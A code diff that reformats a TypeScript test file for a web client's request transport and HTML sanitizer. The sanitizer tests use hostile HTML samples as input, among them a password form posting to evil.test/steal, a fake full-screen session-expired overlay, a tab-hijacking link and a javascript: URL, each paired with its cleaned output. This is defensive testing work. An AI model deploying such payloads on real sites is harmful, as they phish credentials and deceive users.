@@ -29,8 +29,20 @@ describe('web platform', () => {
     const fetchMock = vi.fn(async (..._args: unknown[]) => new Response('{"code":1}', { status: 200 }))
     vi.stubGlobal('fetch', fetchMock)
     const headers = { 'content-type': 'application/x-www-form-urlencoded' }
-    await webTransport.request({ url: 'https://s.test/api/video/lists', method: 'GET', params: { value: 'a', lang: 'en' }, headers, timeoutMs: 1000 })
-    const post = await webTransport.request({ url: 'https://s.test/api/video/lists', method: 'POST', params: { page: 2, lang: 'en' }, headers, timeoutMs: 1000 })
+    await webTransport.request({
+      url: 'https://s.test/api/video/lists',
+      method: 'GET',
+      params: { value: 'a', lang: 'en' },
+      headers,
+      timeoutMs: 1000,
+    })
+    const post = await webTransport.request({
+      url: 'https://s.test/api/video/lists',
+      method: 'POST',
+      params: { page: 2, lang: 'en' },
+      headers,
+      timeoutMs: 1000,
+    })
     expect(fetchMock.mock.calls[0]![0]).toBe('https://s.test/api/video/lists?value=a&lang=en')
     expect((fetchMock.mock.calls[0]![1] as RequestInit).body).toBeUndefined()
     expect(fetchMock.mock.calls[1]![0]).toBe('https://s.test/api/video/lists')
@@ -65,12 +77,28 @@ describe('web platform', () => {
   })
 
   it.each([
-    ['a password form', '<form action="https://evil.test/steal"><input type="password" name="p"><button>Sign in</button></form><p>Hi</p>', 'Sign in<p>Hi</p>'],
-    ['an inline overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired</div>', '<div>Session expired</div>'],
+    [
+      'a password form',
+      '<form action="https://evil.test/steal"><input type="password" name="p"><button>Sign in</button></form><p>Hi</p>',
+      'Sign in<p>Hi</p>',
+    ],
+    [
+      'an inline overlay',
+      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired</div>',
+      '<div>Session expired</div>',
+    ],
     ["the app's own classes", '<div class="web-ad demo-login" id="app">Log in again</div>', '<div>Log in again</div>'],
     ['a style sheet', '<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
-    ['a link that would take the tab', '<a href="https://evil.test/" target="_top">Offer</a>', '<a href="https://evil.test/" rel="noopener noreferrer">Offer</a>'],
-    ['a link that is no web address', '<a href="javascript:alert(1)">a</a><a href="#/pages/my/index">b</a><a href="mailto:x@y.z">c</a>', '<a>a</a><a>b</a><a>c</a>'],
+    [
+      'a link that would take the tab',
+      '<a href="https://evil.test/" target="_top">Offer</a>',
+      '<a href="https://evil.test/" rel="noopener noreferrer">Offer</a>',
+    ],
+    [
+      'a link that is no web address',
+      '<a href="javascript:alert(1)">a</a><a href="#/pages/my/index">b</a><a href="mailto:x@y.z">c</a>',
+      '<a>a</a><a>b</a><a>c</a>',
+    ],
   ])('turns %s into text to read', (_what, html, out) => {
     expect(sanitizeHtml(html)).toBe(out)
   })
